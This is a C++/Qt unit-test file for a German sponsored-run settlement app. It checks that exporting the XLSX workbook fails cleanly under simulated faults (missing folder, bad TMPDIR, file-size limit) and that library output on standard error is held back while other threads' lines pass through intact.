            << u"Die Arbeitsmappe \"/[^\"]*/abrechnung\\.xlsx\" kann nicht erstellt werden\\. Im Ordner für "
               u"temporäre Dateien \"/[^\"]*/sponsorenlauf-[^\"/]+\" kann nicht geschrieben werden: .+"_s;
    }
    void workbookFailures()
    {
        QFETCH(QString, fault);
        QFETCH(QString, message);
        QTemporaryDir folder;
        QVERIFY(folder.isValid());
        // Has to be large: a small workbook could stay below the 4096 bytes that the case "fsize"
        // allows, and then nothing would fail.
        const Settlement settlement = largeSettlement();
        const QString result = testsupport::inChild([&]() -> QString {
            // Standard error is pointed at a file in memory, so the test can read back whatever
            // the library prints through file descriptor 2, not just what passes through Qt.
            const int captured = memfd_create("stderr", 0);
            if (captured < 0 || dup2(captured, STDERR_FILENO) < 0)
                return u"no capture"_s;
            QString target = folder.filePath(u"abrechnung.xlsx"_s);
            if (fault == u"folder") {
                target = folder.filePath(u"fehlt/abrechnung.xlsx"_s);
            } else if (fault == u"tmpdir") {
                // Set in the child alone. The folder is never created, so the attempt to make a
                // working folder inside it fails.
                qputenv("TMPDIR", QFile::encodeName(folder.filePath(u"kein-tmp"_s)));
            } else {
                // The archive grows past the limit while the library packs it. Ignored, the
                // signal turns into a failing write.
                std::signal(SIGXFSZ, SIG_IGN);
                const rlimit limit{4096, 4096};
                if (setrlimit(RLIMIT_FSIZE, &limit) != 0)
                    return u"no limit"_s;
            }
            // Remains if nothing is thrown, and then fails the match below with a readable text.
            QString error = u"kein Fehler"_s;
            try {
                StageSettlementWorkbook(settlement, target)->commit();
            } catch (const platform::AppError &e) {
                error = e.message();
            }
            QByteArray stderrText(65536, '\0');
            // Reads from offset 0 without using the file position, which the writes through the
            // duplicated descriptor have moved on.
            const ssize_t n = pread(captured, stderrText.data(), std::size_t(stderrText.size()), 0);
            stderrText.truncate(std::max<ssize_t>(n, 0));
            // Message and captured output travel back in one string, parted by a line "--"; the
            // parent splits it at the same mark.
            return error + u"\n--\n"_s + QString::fromUtf8(stderrText);
        });
        const QString error = result.section(u"\n--\n"_s, 0, 0);
        const QString printed = result.section(u"\n--\n"_s, 1);
        // Anchored at both ends, so additional text before or after the message fails. The group
        // keeps the anchors valid even for a pattern with alternatives.
        QVERIFY2(QRegularExpression(u"\\A(?:"_s + message + u")\\z"_s).match(error).hasMatch(), qPrintable(error));
        QCOMPARE(printed, QString());
        // After a failure the folder must be empty: no half-written workbook and no leftover of
        // the staging.
        QCOMPARE(testsupport::snapshot(folder.path()), QStringList());
    }

    // While the library's lines are held back, what another thread writes to standard error is
    // passed on, each line whole and once (later than written, perhaps out of order).
    void otherOutputPassesWhileWorkbookIsMade()
    {
        const Settlement settlement = largeSettlement();
        QTemporaryDir folder;
        QVERIFY(folder.isValid());
        constexpr int Lines = 400;
        const QString result = testsupport::inChild([&]() -> QString {
            const int captured = memfd_create("stderr", 0);
            if (captured < 0 || dup2(captured, STDERR_FILENO) < 0)
                return u"no capture"_s;
            std::atomic<bool> started = false;
            std::thread other([&] {
                for (int i = 0; i < Lines; ++i) {
                    const QByteArray line = QByteArray::number(i) + " andere Ausgabe\n";
                    // Each line goes out in one write call on the descriptor itself, without a
                    // stream's buffer in between, so a torn line in the result cannot come from
                    // this side.
                    if (write(STDERR_FILENO, line.constData(), std::size_t(line.size())) != line.size())
                        return;
                    started = true;
                    std::this_thread::sleep_for(std::chrono::microseconds(500));
                }
            });
            // Waits for the first line, so the writer is already running when the first workbook
            // begins. With pauses of 500 microseconds its 400 lines take at least 200
            // milliseconds.
            while (!started)
                std::this_thread::yield();
            // Three in a row to the same target, so that output is redirected and restored several
            // times while the other thread goes on writing.
            for (int i = 0; i < 3; ++i)
                StageSettlementWorkbook(settlement, folder.filePath(u"a.xlsx"_s))->commit();
            // Has to come before the capture is read, or the last lines could still be missing.
            other.join();
            QByteArray text(1 << 20, '\0');
            const ssize_t n = pread(captured, text.data(), std::size_t(text.size()), 0);
            text.truncate(std::max<ssize_t>(n, 0));
            return QString::fromUtf8(text);
        });
        QStringList lines = result.split(u'\n');
        // The output ends in a line break, so the split leaves an empty last element. Something
        // else there would be a line cut short.
        QCOMPARE(lines.takeLast(), QString());
        // The order is not guaranteed, so the lines are sorted by their leading number. Sorting
        // them as text would put 10 before 2.
        std::sort(lines.begin(), lines.end(), [](const QString &a, const QString &b) {
            return a.section(u' ', 0, 0).toInt() < b.section(u' ', 0, 0).toInt();
        });
        QStringList expected;
        for (int i = 0; i < Lines; ++i)
            expected.append(u"%1 andere Ausgabe"_s.arg(i));
        // Equality of the whole lists finds lost, doubled and torn lines, and also lines of the
        // library's own that got through.
        QCOMPARE(lines, expected);
    }

private:
    // 3000 participants and 10,000 pledges: a workbook of many kilobytes.
    static Settlement largeSettlement()
    {
        ParticipantList participants;
        for (int n = 1; n <= 3000; ++n)
            participants.participants.push_back(
                {n, u"Name %1"_s.arg(n), u"Vorname %1"_s.arg(n), u"%1a"_s.arg(5 + n % 6), n + 1});
        SponsorList sponsors;
        for (int i = 0; i < 10000; ++i) {
            Pledge pledge;
            // 7 and 3000 have no common factor, so 3000 pledges in a row reach each number once.
            // 10,000 pledges thus give each participant three or four.
            pledge.number = 1 + (i * 7) % 3000;
            pledge.sponsor = u"Sponsor %1"_s.arg(i);
            pledge.address = u"Weg %1\n12345 Ort"_s.arg(i);
            pledge.perLap = 50 + i % 100;
            sponsors.pledges.push_back(pledge);
        }
        LapCounts counts;
        for (int n = 1; n <= 3000; ++n)
            counts.recorded[n] = counts.counted[n] = n % 40;
        return Settle(participants, sponsors, counts, platform::Collator("root"));
    }

    // Builds the fixture workbook at the first call and hands out the same file afterwards, which
    // spares a new workbook for each row of workbook_data. The callers share it, so they may read
    // but not change it.
    QString workbookPath()
    {
        if (workbookFolder_.isValid() && QFile::exists(workbookFolder_.filePath(u"a.xlsx"_s)))
            return workbookFolder_.filePath(u"a.xlsx"_s);
        const ParticipantList participants = LoadParticipantList(dataPath(u"teilnehmerliste.csv"_s));
        sponsors_ = LoadSponsorList(dataPath(u"sponsorenliste.csv"_s));
        const Settlement settlement = Settle(participants, sponsors_, fixtureCounts(), platform::Collator("root"));
        StageSettlementWorkbook(settlement, workbookFolder_.filePath(u"a.xlsx"_s))->commit();
        return workbookFolder_.filePath(u"a.xlsx"_s);
    }
    // Lives as long as the test object and removes the shared workbook with it at the end of the
    // run.
    QTemporaryDir workbookFolder_;
    SponsorList sponsors_;
};

// Runs without a GUI application, so no display is needed. The moc file has to be included below
// because the Q_OBJECT class is defined in a source file and not in a header.
QTEST_GUILESS_MAIN(TestSponsoring)
#include "test_sponsoring.moc"
